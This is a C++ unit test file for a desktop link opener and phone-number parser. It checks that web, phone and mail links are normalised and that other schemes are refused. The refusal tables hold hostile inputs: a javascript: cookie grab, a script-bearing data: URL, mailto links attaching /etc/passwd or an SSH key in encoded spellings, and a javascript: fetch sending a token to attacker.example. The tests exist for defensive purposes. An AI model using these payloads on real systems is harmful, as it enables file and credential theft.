/*
 * Tables of links and phone numbers, each paired with what may be handed to the system; an empty
 * second text means refusal. Links go through DesktopOpener::externalUrl() and numbers through
 * phoneNumber::dialled(), without anything being opened. One more test watches the log while
 * open() refuses a link.
 */
#include "platform/system/phone_number.h"
#include "support/fakes.h"

TEST(Opener, TakesWebPhoneAndMailLinksAndNothingElse)
{
    // Accepted links come back normalised, with scheme and host in lower case and a phone number
    // reduced to its digits and plus, while escapes such as %2B stay as written. Mail links with
    // an attachment field are refused in each spelling listed: %61ttach decodes to "attach", and
    // %2526 takes two decodings to become "&".
    const std::pair<QString, QString> cases[] = {
        {"tel://+7 (701) 123-45-67", "tel:+77011234567"},
        {" https://example.org/a?b=%2B ", "https://example.org/a?b=%2B"},
        {"HTTP://Example.org/", "http://example.org/"},
        {"mailto:hello@tiffin.example?subject=%D0%97%D0%B0%D0%BA%D0%B0%D0%B7&body=Hi",
         "mailto:hello@tiffin.example?subject=%D0%97%D0%B0%D0%BA%D0%B0%D0%B7&body=Hi"},
        {"MAILTO:hello@tiffin.example", "mailto:hello@tiffin.example"},
        {"tel://", ""},
        {"tel:8 800 555-35-35", "tel:88005553535"},
        {"tel://<b>8</b> 800 555", ""},
        {"https:///etc/passwd", ""},
        {"FILE:///etc/passwd", ""},
        {"/usr/bin/xterm", ""},
        {"", ""},
        {"javascript:alert(document.cookie)", ""},
        {"JavaScript://%0Aalert(1)", ""},
        {"data:text/html,<script>alert(1)</script>", ""},
        {"smb://attacker.example/share", ""},
        {"sftp://attacker.example/x", ""},
        {"ssh://attacker.example", ""},
        {"ftp://attacker.example/x", ""},
        {"help:gnome-help", ""},
        {"man:ls", ""},
        {"intent://scan/#Intent;scheme=zxing;package=com.example;end", ""},
        {"bank100000000004://pay.example/AbC", ""},
        {"mailto:a@b.example?attach=/etc/passwd", ""},
        {"mailto:a@b.example?subject=Hi&ATTACHMENT=/etc/passwd", ""},
        {"mailto:a@b.example?subject=Hi;Attach=~/.ssh/id_rsa", ""},
        {"mailto:a@b.example?%61ttach=/etc/passwd", ""},
        {"mailto:a@b.example%3Fattach=/etc/passwd", ""},
        {"mailto:a@b.example?body=x%2526attach%253D/etc/passwd", ""},
    };
    // A refusal is an empty optional, which turns into an empty URL and so into the empty text of
    // the table.
    for (const auto& [address, expected] : cases)
        EXPECT_EQ(DesktopOpener::externalUrl(address).value_or(QUrl()).toString(QUrl::FullyEncoded), expected)
            << address.toStdString();
}

TEST(Opener, RefusedLinkIsLoggedWithoutItsAddress)
{
    // Static, because a message handler is a plain function pointer and its lambda can capture
    // nothing. It is cleared for the case that the test is repeated in one process.
    static QStringList logged;
    logged.clear();
    const QtMessageHandler previous = qInstallMessageHandler(
        [](QtMsgType, const QMessageLogContext&, const QString& message) { logged.append(message); });
    EXPECT_FALSE(DesktopOpener().open("javascript:fetch('https://attacker.example/?token=Secret1')"));
    // Put back before the assertions, since ASSERT_EQ may leave the test early.
    qInstallMessageHandler(previous);

    ASSERT_EQ(logged.size(), 1);
    EXPECT_TRUE(logged[0].contains("refused"));
    EXPECT_FALSE(logged[0].contains("Secret1") || logged[0].contains("attacker"));
}

TEST(PhoneNumber, OnlyDigitsWithAPlusBlanksDashesAndBracketsAreDialled)
{
    const std::pair<QString, QString> cases[] = {
        {"+7 (701) 123-45-67", "+77011234567"},
        {" 8 800 555-35-35 ", "88005553535"},
        {"+7\u00A0900\u00A0555\u201301\u201301", "+79005550101"},
        {"112", "112"},
        {"12", ""},
        {"+7 900 555 01 01 55 55 55", ""},
        {"", ""},
        {"+", ""},
        {"<color=#E53935>+7 900 555 01 01</color>", ""},
        {"+7 900 555 01 01, доб. 12", ""},
        {"Звоните: 8 800 555 35 35", ""},
        {"8 800 555 35 35 / 36", ""},
        {"1+2 900 555", ""},
        {"++7 900 555", ""},
        {"+7.900.555.01.01", ""},
        {"\u0668\u0660\u0660 555", ""},
    };
    for (const auto& [text, dialled] : cases)
        EXPECT_EQ(phoneNumber::dialled(text), dialled) << text.toStdString();
}
